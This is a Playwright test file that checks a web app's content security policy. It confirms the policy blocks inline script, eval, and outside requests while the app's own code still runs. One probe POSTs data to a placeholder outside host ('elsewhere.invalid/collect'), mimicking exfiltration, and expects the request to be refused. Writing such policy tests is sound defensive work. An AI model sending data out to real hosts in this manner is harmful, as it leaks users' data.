// Flow: the native build's page refuses inline script, eval and requests to anyone but the
// service, while its own scripts and styles still run.
import { expect, test } from '@playwright/test';
import { preview, type PreviewServer } from 'vite';

let server: PreviewServer;
let url: string;

test.beforeAll(async () => {
  server = await preview({
    logLevel: 'warn',
    preview: { host: '127.0.0.1', port: 4400, strictPort: false },
  });
  url = server.resolvedUrls?.local[0] ?? '';
});

test.afterAll(async () => {
  await server.close();
});

// A script of the app's own origin that tries eval; code run from the test itself would not be
// held to the page's policy.
const evalProbe = `
  try { window.evalOutcome = String((0, eval)('1 + 1')); }
  catch (error) { window.evalOutcome = error.name; }
`;

test('the native page refuses what its policy forbids and runs its own code', async ({ page }) => {
  await page.route('**/eval-probe.js', (route) =>
    route.fulfill({ contentType: 'text/javascript', body: evalProbe }),
  );
  await page.goto(url);
  // The app's own module ran: outside the shell it says so.
  await expect(page.getByRole('heading')).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      violations.push(event.effectiveDirective);
    });
    const probe = window as unknown as Record<string, unknown>;
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true;';
    document.body.append(inline);
    const ownFile = document.createElement('script');
    ownFile.src = '/eval-probe.js';
    const loaded = new Promise((resolve) => ownFile.addEventListener('load', resolve));
    document.body.append(ownFile);
    await loaded;
    let fetchOutcome = 'answered';
    try {
      await fetch('https://elsewhere.invalid/collect', { method: 'POST', body: 'x' });
    } catch (error) {
      fetchOutcome = error instanceof Error ? error.name : 'thrown';
    }
    await new Promise((resolve) => setTimeout(resolve, 100));
    return {
      inlineRan: probe.inlineRan === true,
      evalOutcome: probe.evalOutcome,
      fetchOutcome,
      violations: violations.sort(),
    };
  });
  expect(outcome).toEqual({
    inlineRan: false,
    evalOutcome: 'EvalError',
    fetchOutcome: 'TypeError',
    violations: ['connect-src', 'script-src', 'script-src-elem'],
  });
});
